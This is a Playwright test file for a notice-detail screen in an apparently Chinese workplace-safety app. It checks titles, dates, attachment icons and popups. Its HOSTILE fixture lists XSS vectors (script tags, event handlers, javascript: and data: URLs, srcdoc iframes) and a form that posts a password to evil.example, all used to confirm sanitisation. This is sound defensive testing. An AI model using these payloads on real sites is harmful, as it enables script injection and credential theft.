// The notice detail: fields, attachment rows by kind, the hostile body, and which addresses open.
import { expect, test, type Page } from '@playwright/test';
import { quiet } from './helpers/settle';
import { demoTokens, standin } from './helpers/standin';
import { api, openTab, pushRoute } from './helpers/tabs';

/**
 * Lets the test read the flag from window with type checking. It is optional because it stays
 * undefined unless something in a notice's body sets it.
 */
declare global {
  interface Window {
    __noticePwned?: unknown;
  }
}

// A notice no real back end holds: every way a body or an attachment could run script, each setting a flag.
const HOSTILE = {
  id: 9099,
  title: '外部转载：安全文化建设经验分享',
  createdAt: '2026-11-26T04:00:00Z',
  content:
    '<p>安全文化是企业文化的重要组成部分。</p>' +
    '<script>window.__noticePwned = "script"</script>' +
    '<img src="imgs/nav/empty.png" alt="配图" onerror="window.__noticePwned = \'onerror\'" onload="window.__noticePwned = \'onload\'">' +
    '<p><a href="javascript:window.__noticePwned = \'link\'">查看原文</a></p>' +
    '<iframe src="javascript:parent.__noticePwned = \'iframe\'"></iframe>' +
    '<iframe srcdoc="<script>parent.__noticePwned = \'srcdoc\'</script>"></iframe>' +
    '<form action="https://evil.example/steal"><input name="pw"><button>提交</button></form>' +
    '<style>body { display: none }</style>' +
    '<object data="data:text/html,<script>parent.__noticePwned=1</script>"></object>' +
    '<img src="data:image/svg+xml,<svg onload=alert(1)>" alt="数据图">' +
    '<p>每一位员工都是安全文化的践行者。</p>',
  attachment: { description: '原文链接', name: '原文.html', type: 'html', src: 'javascript:window.__noticePwned = "attachment"' },
};
const fileBox = (page: Page) => page.locator('.work-file-box');
/**
 * Checks on this locator's attribute need exactly one match, so they also fail if the row shows a
 * second picture.
 */
const kindIcon = (page: Page) => fileBox(page).locator('img');

// The reset comes first so that the tab loads its data from the fresh state.
test.beforeEach(async ({ page }) => {
  await standin.reset();
  await openTab(page);
});

test('the carousel opens the notice: title, local date, attachment row and body', async ({ page }) => {
  await page.getByTestId('notice-carousel').click();
  await expect(page.locator('section.route-top')).toHaveAttribute('data-route', 'notice');
  await expect(page.getByRole('heading', { name: '通告详情' })).toBeVisible();
  await expect(page.getByTestId('notice-title')).toHaveText('关于开展2026年冬季安全生产大检查的通知');
  // Sent at 16:30 UTC: past midnight in China, the next day there.
  const notices = (await api('/rolling/notice?page=0&size=1', { token: demoTokens.zhangwei })).data as Array<{ id: number; createdAt: string }>;
  const sent = notices.find((n) => n.id === 9001)!.createdAt;
  expect(sent).toMatch(/T16:30:00Z$/);
  const nextDay = new Date(Date.parse(sent) + 24 * 3600_000).toISOString().slice(0, 10);
  await expect(page.getByTestId('notice-date')).toHaveText(nextDay);
  await expect(page.getByText('检查方案', { exact: true })).toBeVisible();
  await expect(fileBox(page)).toContainText('冬季安全生产大检查方案.html');
  await expect(kindIcon(page)).toHaveAttribute('src', 'imgs/home/xianshangpeixun/file.png');
  await expect(page.getByTestId('notice-html')).toContainText('开展冬季安全生产大检查');
  await expect(page.getByTestId('notice-html').locator('img')).toHaveAttribute('src', 'imgs/home/banner.png');
  expect((await standin.requests('/rolling/notice/*')).map((r) => r.path)).toEqual(['/rolling/notice/9001']);
});

test.describe('attachment row', () => {
  // Registers one test per entry, each with its own reset and fresh tab. The constant tuple keeps
  // id, icon and name typed by position.
  for (const [id, icon, name] of [
    [9002, 'image.png', '元旦值班表.png'],
    [9003, 'video.png', '消防安全知识培训.webm'],
    [9006, 'file.png', '有限空间专项整治方案.pdf'],
  ] as const) {
    test(`notice ${id}: the ${icon} icon, whatever the case of its kind`, async ({ page }) => {
      await pushRoute(page, 'notice', { id });
      await expect(fileBox(page)).toContainText(name);
      await expect(kindIcon(page)).toHaveAttribute('src', `imgs/home/xianshangpeixun/${icon}`);
    });
  }

  test('no attachment key, or attachment null: no row; an empty attachment: a row with empty texts', async ({ page }) => {
    for (const id of [9004, 9005]) {
      await pushRoute(page, 'notice', { id });
      // Waits for the loaded body first. Without it the count of zero below would pass before the
      // notice had arrived.
      await expect(page.getByTestId('notice-html')).not.toBeEmpty();
      await expect(page.locator('[data-row="WorkFile"]')).toHaveCount(0);
      // Takes this notice off the stack before the next opens. Covered screens stay on the page,
      // so two bodies would match the page-wide lookups.
      await page.evaluate(() => window.__velmarch!.PageUtil.pop());
    }
    await pushRoute(page, 'notice', { id: 9010 });
    await expect(page.getByTestId('notice-html')).not.toBeEmpty();
    await expect(fileBox(page)).toHaveText('');
    await expect(kindIcon(page)).toHaveAttribute('src', 'imgs/home/xianshangpeixun/file.png');
  });
});

test('an attachment opens the file the back end serves, in a page of its own; the app stays', async ({ page, context }) => {
  await pushRoute(page, 'notice', { id: 9006 });
  // Starts listening before the click, since the new page could open before a later listener was
  // in place.
  const opened = context.waitForEvent('page');
  await fileBox(page).click();
  const popup = await opened;
  expect(popup.url()).toMatch(/^http:\/\/127\.0\.0\.1:\d+\/cdn\/notice\/limit-space\.pdf$/);
  // Served, not a browser error page.
  const served = await page.request.get(popup.url());
  // The file is requested again outside the popup, because the popup's address alone does not show
  // that the file was served or with which type.
  expect([served.status(), served.headers()['content-type']]).toEqual([200, 'application/pdf']);
  // Without an opener it cannot reach back into the app.
  expect(await popup.evaluate(() => window.opener)).toBeNull();
  await expect(page.locator('section.route-top')).toHaveAttribute('data-route', 'notice');
});

test('the hostile body shows its text and pictures and runs nothing', async ({ page, context }) => {
  let popups = 0;
  context.on('page', () => popups++);
  const dialogs: string[] = [];
  page.on('dialog', (d) => {
    dialogs.push(d.message());
    void d.dismiss();
  });
  await page.route(`**/velmarch/api/rolling/notice/${HOSTILE.id}`, (route) => route.fulfill({ json: { code: 0, data: HOSTILE } }));
  await pushRoute(page, 'notice', { id: HOSTILE.id });
  const body = page.getByTestId('notice-html');
  await expect(body).toContainText('安全文化是企业文化的重要组成部分。');
  await expect(body).toContainText('每一位员工都是安全文化的践行者。');
  await expect(body.getByAltText('配图')).toHaveAttribute('src', 'imgs/nav/empty.png');
  expect(await body.getByAltText('配图').evaluate((img: HTMLImageElement) => img.complete && img.naturalWidth > 0)).toBe(true);

  expect(await body.locator('script, iframe, object, embed, form, input, button, style').count()).toBe(0);
  const handlers = await page.evaluate(() =>
    Array.from(document.querySelectorAll('*')).flatMap((el) =>
      Array.from(el.attributes)
        .filter((a) => a.name.startsWith('on'))
        .map((a) => `${el.tagName} ${a.name}`),
    ),
  );
  expect(handlers).toEqual([]);
  const addresses = await body.locator('[href], [src]').evaluateAll((els) => els.map((e) => e.getAttribute('href') ?? e.getAttribute('src')));
  expect(addresses.filter((a) => /^\s*(javascript|data):/i.test(a ?? ''))).toEqual([]);

  // The link and the javascript: attachment do nothing.
  const url = page.url();
  await body.getByText('查看原文').click();
  await fileBox(page).click();
  // The taps have been handled and drawn, and whatever they could have asked for is on screen.
  await quiet(page);
  expect(await page.evaluate(() => window.__noticePwned)).toBeUndefined();
  expect(page.url()).toBe(url);
  expect(popups).toBe(0);
  expect(dialogs).toEqual([]);
  await expect(page.locator('section.route-top')).toHaveAttribute('data-route', 'notice');
});

test('a notice that fails to load leaves empty texts and the back arrow', async ({ page }) => {
  // Set before the notice is opened, because opening it sends the request that has to fail.
  await standin.failNext({ path: '/rolling/notice/9001', mode: 'code', err: '通告不存在' });
  await pushRoute(page, 'notice', { id: 9001 });
  await expect(page.locator('.adm-dialog')).toContainText('通告不存在');
  await page.getByRole('button', { name: '确定' }).click();
  await expect(page.getByTestId('notice-title')).toHaveText('');
  await expect(page.getByTestId('notice-date')).toHaveText('');
  await page.getByRole('button', { name: '返回' }).click();
  await expect(page.locator('section.route-top [data-screen="home"]')).toBeVisible();
});
